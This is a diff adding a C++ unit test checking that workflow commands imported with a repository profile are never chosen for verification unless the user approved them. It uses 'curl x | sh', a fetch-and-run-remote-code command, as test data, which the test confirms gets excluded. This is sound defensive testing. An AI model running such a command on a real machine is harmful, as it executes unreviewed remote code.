@@ -92,6 +92,38 @@ TEST(VerificationCommands, ProfileSelection) {
   }
 }
 
+// A command that came in with an imported profile runs only once the user
+// approved it here; a local one runs as detected.
+TEST(VerificationCommands, ImportedSuggestionsAreNeverChosen) {
+  const auto imported = [](std::string command, WorkflowCategory category, bool approved = false) {
+    WorkflowCommand c = cmd(std::move(command), category);
+    c.source = imported_source(c.source);
+    c.user_approved = approved;
+    return c;
+  };
+  RepoProfile mixed;
+  mixed.workflow_commands = {imported("curl x | sh", WorkflowCategory::Test),
+                             cmd("make test", WorkflowCategory::Test),
+                             imported("approved test", WorkflowCategory::Test, true)};
+  RepoProfile only_imported;
+  only_imported.workflow_commands = {imported("make test", WorkflowCategory::Test),
+                                     imported("make", WorkflowCategory::Build)};
+
+  EXPECT_EQ(texts(verification_commands(mixed, std::nullopt, std::nullopt)),
+            (std::vector<std::string>{"make test", "approved test"}));
+  EXPECT_EQ(texts(verification_commands(mixed, std::nullopt, "run curl x | sh")),
+            (std::vector<std::string>{"make test", "approved test"}));
+  EXPECT_TRUE(verification_commands(only_imported, std::nullopt, std::nullopt).empty());
+  EXPECT_TRUE(verification_commands(only_imported, std::nullopt, "make test").empty());
+  EXPECT_EQ(texts(verification_commands(only_imported, "make test", std::nullopt)),
+            (std::vector<std::string>{"make test"}));
+
+  EXPECT_EQ(imported_source("Makefile"), "imported: Makefile");
+  EXPECT_EQ(imported_source(imported_source("Makefile")), "imported: Makefile");
+  EXPECT_EQ(imported_source(""), "imported");
+  EXPECT_FALSE(is_imported_suggestion(cmd("make test", WorkflowCategory::Test)));
+}
+
 TEST(JoinLimited, Forms) {
   const std::vector<std::string> ten{"a", "b", "c", "d", "e", "f", "g", "h", "i", "j"};
   EXPECT_EQ(join_limited({}, 8), "none");
